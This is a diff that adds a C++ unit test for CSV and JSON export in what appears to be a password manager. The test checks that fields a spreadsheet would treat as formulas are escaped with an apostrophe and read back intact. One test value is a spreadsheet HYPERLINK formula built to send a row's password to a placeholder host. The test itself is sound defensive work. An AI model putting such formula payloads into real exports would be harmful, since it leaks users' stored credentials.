@@ -7,6 +7,7 @@
 #include "transfer/escritor_csv.h"
 #include "transfer/escritor_json_exportado.h"
 #include "transfer/lector_csv.h"
+#include "transfer/reconocer_formato.h"
 
 #include <QFile>
 #include <QJsonArray>
@@ -56,6 +57,46 @@ TEST(EscritoresTest, CsvExportReadsBackTheSameEntries)
 {
     const std::vector<EntradaTransferida> entradas = entradasDificiles();
     EXPECT_EQ(leerCsv(escribirCsv(entradas)), entradas);
+}
+
+TEST(EscritoresTest, CsvFieldsASpreadsheetWouldTakeAsFormulasAreTextAndReadBackExactly)
+{
+    const struct {
+        const char* nombre;
+        QString campo;
+        QByteArray escrito;
+    } casos[] = {
+        {"a link that sends the row's password away", QStringLiteral(R"(=HYPERLINK("https://x/?"&D2,"a"))"),
+         R"x("'=HYPERLINK(""https://x/?""&D2,""a"")")x"},
+        {"plus", QStringLiteral("+34 600 000 000"), "'+34 600 000 000"},
+        {"minus", QStringLiteral("-5"), "'-5"},
+        {"at", QStringLiteral("@SUMA(A1)"), "'@SUMA(A1)"},
+        {"tab", QStringLiteral("\tcmd"), "'\tcmd"},
+        {"carriage return", QStringLiteral("\rcmd"), "\"'\rcmd\""},
+        {"a formula behind an apostrophe", QStringLiteral("'=1+2"), "''=1+2"},
+        {"behind two apostrophes", QStringLiteral("''-1"), "'''-1"},
+        {"an apostrophe before text", QStringLiteral("'hola"), "'hola"},
+        {"apostrophes alone", QStringLiteral("''"), "''"},
+        {"plain", QStringLiteral("hola"), "hola"},
+        {"a sign inside", QStringLiteral("a=b-c"), "a=b-c"},
+        {"empty", QString(), ""},
+    };
+    for (const auto& caso : casos) {
+        SCOPED_TRACE(caso.nombre);
+        // The field in every column: each is written and read alike.
+        const std::vector<EntradaTransferida> entradas = {
+            {caso.campo, caso.campo, caso.campo, caso.campo, caso.campo, caso.campo, caso.campo}};
+        const QByteArray csv = escribirCsv(entradas);
+        EXPECT_EQ(csv,
+                  "grupo,titulo,nombreDeUsuario,clave,correoElectronico,url,notas\r\n"
+                      + QByteArrayList(7, caso.escrito).join(',') + "\r\n");
+        EXPECT_EQ(leerArchivoDeImportacion(csv), entradas);
+        // JSON holds no formulas and keeps the field as it is.
+        const QJsonObject objeto = QJsonDocument::fromJson(escribirJsonExportado(entradas)).array().at(0).toObject();
+        ASSERT_EQ(objeto.size(), 7);
+        for (const QString& clave : objeto.keys())
+            EXPECT_EQ(objeto[clave].toString(), caso.campo) << clave.toStdString();
+    }
 }
 
 TEST(EscritoresTest, JsonExportIsAnArrayOfObjectsInKeyOrder)
